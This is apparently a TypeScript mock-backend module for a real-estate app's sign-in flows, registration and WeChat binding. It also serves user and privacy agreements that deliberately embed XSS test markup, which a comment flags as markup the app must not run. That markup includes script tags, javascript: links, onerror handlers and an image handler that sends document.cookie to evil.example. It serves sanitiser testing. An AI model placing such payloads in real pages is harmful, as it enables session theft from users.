// Sign-in of the stand-in: password, verify-code and WeChat login, registration, password
// reset, binding a WeChat account to a mobile number, the push client id, the membership
// state, the WeChat-login switch, the signed-in user's record and the two agreements.
//
// The verify code the stand-in accepts is DEV_VERIFY_CODE ("123456") for any mobile number;
// no code is ever sent anywhere. Passwords and sign-in replies are never logged.

import { randomBytes } from 'node:crypto'
import { checkNewPassword, isMobile } from '../../src/common/signInChecks'
import type { Db } from '../db'
import type { SeedUser } from '../seed/types'
import type { Reply, StandInModule } from '../types'
import { ownPicture, str } from './values'

/** The one verify code the stand-in accepts (development only). */
export const DEV_VERIFY_CODE = '123456'

/** Verify-code types: 1 registration, 2 password reset, 3 code login, 5 binding. */
const CODE_TYPES = new Set(['1', '2', '3', '5'])


/** The user record as sign-in replies carry it: everything but the sign-in password. */
export function publicUser(user: SeedUser): Omit<SeedUser, 'password'> {
  const { password: _password, ...rest } = user
  return rest
}

function byMobile(db: Db, mobile: string): SeedUser | undefined {
  return db.users.find((u) => u.mobile === mobile)
}

function signedIn(db: Db, user: SeedUser, msg: string): Reply {
  db.issueToken(user)
  return { code: 1, msg, data: { userinfo: publicUser(user) } }
}

/** A new account with its own messaging account (`jg_account` / `rcgodfr`), which the messaging hub reads from `db.users`. */
export function createUser(db: Db, fields: { mobile: string; password: string; nickname?: string; sex?: number; avatar?: string }): SeedUser {
  const id = db.nextId('users')
  const nickname = fields.nickname || `用户${fields.mobile.slice(-4)}`
  const user: SeedUser = {
    id,
    user_type: 1,
    user_type_name: '经纪人',
    enterprise: 0,
    is_create: 0,
    Certified: -1,
    jg_account: `tavrin_${id}`,
    easemob: `im-dev-${id}`,
    rcgodfr: randomBytes(12).toString('hex'),
    // An avatar is one of the stand-in's own pictures (`ownPicture`): one from elsewhere is never kept.
    head_img: fields.avatar || `/dev-pics/head/${id}.svg`,
    user_nickname: nickname,
    user_name: nickname,
    mobile: fields.mobile,
    password: fields.password,
    user_token: '',
    vip: 0,
    vip_last_time: '',
    sex: fields.sex ?? 0,
    birthday: '',
    age: 0,
    post_name: '',
    company_id: 0,
    company_name: '',
    city_id: 330100,
  }
  db.users.push(user)
  return user
}

/** The first problem with a mobile number and a verify code, or null. */
function codeProblem(mobile: string, code: string): Reply | null {
  if (!isMobile(mobile)) return { code: 0, msg: '请填写正确手机号码' }
  if (code !== DEV_VERIFY_CODE) return { code: 0, msg: '验证码错误' }
  return null
}

function passwordProblem(password: string): Reply | null {
  const failure = checkNewPassword(password)
  return failure ? { code: 0, msg: failure } : null
}

const AGREEMENT_STYLE = 'font-size:15px;font-weight:bold;text-align:center'

/** The user agreement. It carries markup that the app must not run (a script, an event handler, a script link). */
export const USER_AGREEMENT_HTML = [
  `<h3 style="${AGREEMENT_STYLE}">Tavrin用户协议</h3>`,
  '<p>欢迎您使用Tavrin房产信息服务。在注册、登录和使用本服务之前，请您仔细阅读本协议的全部内容。</p>',
  '<p><strong>一、账号注册与使用</strong></p>',
  '<p>1. 您应使用本人手机号码注册账号，并对账号下的一切行为负责。</p>',
  '<p>2. 您发布的房源信息应真实、准确，不得发布虚假房源或违法信息。</p>',
  '<script>document.title = "hacked"</script>',
  '<p><img src="/dev-pics/ad/1.svg" onerror="alert(1)" alt="示意图"></p>',
  '<p><strong>二、信息发布规则</strong></p>',
  '<p>房源标题、图片、价格及描述须与实际房屋一致；平台有权下架不符合规则的信息。</p>',
  '<p>详见<a href="javascript:alert(document.cookie)">平台规则说明</a>，或访问<a href="https://example.com/rules">规则网页</a>。</p>',
  '<p><strong>三、免责声明</strong></p>',
  '<p>平台仅提供信息展示服务，交易双方应自行核实房屋产权等信息。</p>',
].join('')

/** The privacy agreement, with the same kinds of markup worth removing. */
export const PRIVACY_AGREEMENT_HTML = [
  `<h3 style="${AGREEMENT_STYLE}">Tavrin平台隐私协议</h3>`,
  '<p>我们重视您的个人信息保护。本协议说明我们如何收集、使用和保护您的信息。</p>',
  '<p><strong>一、我们收集的信息</strong></p>',
  '<p>手机号码（用于注册登录）、位置信息（用于推荐所在城市的房源）、设备推送标识（用于消息通知）。</p>',
  '<script src="https://evil.example/x.js"></script>',
  '<p><img src="x" onerror="fetch(\'https://evil.example/?c=\'+document.cookie)"></p>',
  '<p><strong>二、信息的使用与保护</strong></p>',
  '<p>我们不会向第三方出售您的个人信息；您可随时在设置中注销账号。</p>',
  '<p><a href="javascript:void(0)" onclick="alert(1)">联系我们</a></p>',
].join('')

export const authModule: StandInModule = {
  name: 'auth',
  endpoints: {
    'user.user_name_login': {
      handle({ data, db }) {
        const user = byMobile(db, str(data.mobile))
        if (!user || !user.password || user.password !== str(data.password)) return { code: 0, msg: '手机号或密码错误' }
        if (data.client_id) user.client_id = str(data.client_id)
        return signedIn(db, user, '登录成功')
      },
    },

    'user.user_mobile_login': {
      handle({ data, db }) {
        const mobile = str(data.mobile)
        const problem = codeProblem(mobile, str(data.code))
        if (problem) return problem
        const user = byMobile(db, mobile)
        if (!user) return { code: 0, msg: '该手机号未注册' }
        if (data.client_id) user.client_id = str(data.client_id)
        return signedIn(db, user, '登录成功')
      },
    },

    'user.user_register': {
      handle({ data, db }) {
        const mobile = str(data.mobile)
        const password = str(data.password)
        const problem = codeProblem(mobile, str(data.code)) ?? passwordProblem(password)
        if (problem) return problem
        if (byMobile(db, mobile)) return { code: 0, msg: '该手机号已注册' }
        const user = createUser(db, { mobile, password })
        if (data.client_id) user.client_id = str(data.client_id)
        return signedIn(db, user, '注册成功')
      },
    },

    'user.user_forget_password': {
      handle({ data, db }) {
        const mobile = str(data.mobile)
        const password = str(data.password)
        const problem = codeProblem(mobile, str(data.code)) ?? passwordProblem(password)
        if (problem) return problem
        const user = byMobile(db, mobile)
        if (!user) return { code: 0, msg: '该手机号未注册' }
        user.password = password
        return { code: 1, msg: '密码修改成功', data: null }
      },
    },

    'user.user_wechat_login': {
      handle({ data, db }) {
        const unionId = str(data.wx_unionid)
        if (!unionId) return { code: 0, msg: '微信授权失败' }
        const binding = db.wechatBindings.find((b) => b.unionId === unionId)
        const user = binding && db.users.find((u) => u.id === binding.user_id)
        if (!user) return { code: '-999', msg: '请先绑定手机号' }
        return signedIn(db, user, '登录成功')
      },
    },

    'user.bind_accountwxqq': {
      handle({ data, db, origin }) {
        const unionId = str(data.unionId)
        if (!unionId) return { code: 0, msg: '微信授权失败' }
        const mobile = str(data.mobile)
        const password = str(data.password)
        const problem = codeProblem(mobile, str(data.code)) ?? passwordProblem(password)
        if (problem) return problem
        if (db.wechatBindings.some((b) => b.unionId === unionId)) return { code: 0, msg: '该微信已绑定其他账号' }
        let user = byMobile(db, mobile)
        if (user) {
          // An existing account is bound only by its owner's password.
          if (user.password !== password) return { code: 0, msg: '手机号或密码错误' }
          if (db.wechatBindings.some((b) => b.user_id === user!.id)) return { code: 0, msg: '该手机号已绑定其他微信' }
        } else {
          const gender = Number(data.gender)
          user = createUser(db, { mobile, password, nickname: str(data.nickName), sex: gender === 1 || gender === 2 ? gender : 0, avatar: ownPicture(db, str(data.avatarUrl), origin) ?? undefined })
        }
        db.wechatBindings.push({ unionId, openId: str(data.openId), user_id: user.id })
        if (data.client_id) user.client_id = str(data.client_id)
        return signedIn(db, user, '绑定成功')
      },
    },

    'common.getverifycode': {
      handle({ data, db }) {
        const mobile = str(data.mobile)
        const type = str(data.type)
        if (!isMobile(mobile)) return { code: 0, msg: '请填写正确手机号码' }
        if (!CODE_TYPES.has(type)) return { code: 0, msg: '验证码类型错误' }
        const known = !!byMobile(db, mobile)
        if (type === '1' && known) return { code: 0, msg: '该手机号已注册' }
        if ((type === '2' || type === '3') && !known) return { code: 0, msg: '该手机号未注册' }
        return { code: 1, msg: '验证码已发送', data: null }
      },
    },

    'common.set_client_id': {
      auth: true,
      handle({ data, user }) {
        user!.client_id = str(data.client_id)
        return { code: 1, msg: '设置成功', data: null }
      },
    },

    'kesra.memberinfo': {
      method: 'GET',
      handle: () => ({
        code: 1,
        msg: '获取成功',
        data: {
          web_wx_is_login: 1,
          member_description: '开通会员后可无限发布房源、查看渠道专区并享受置顶优惠。',
          top_description: '置顶后房源将展示在列表前列，按天扣除置顶点数。',
        },
      }),
    },

    'kesra.vip_expiration_date': {
      auth: true,
      handle: ({ user }) => ({ code: 1, msg: '获取成功', data: { vip: user!.vip, vip_last_time: user!.vip_last_time } }),
    },

    'user.get_user_info': {
      auth: true,
      handle({ user }) {
        const { user_token: _token, ...record } = publicUser(user!)
        return { code: 1, msg: '获取成功', data: record }
      },
    },

    'operation.user_xieyi': {
      handle: () => ({ code: 1, msg: { count: USER_AGREEMENT_HTML }, data: null }),
    },

    'operation.yinsi_xieyi': {
      handle: () => ({ code: 1, msg: { count: PRIVACY_AGREEMENT_HTML }, data: null }),
    },
  },
}
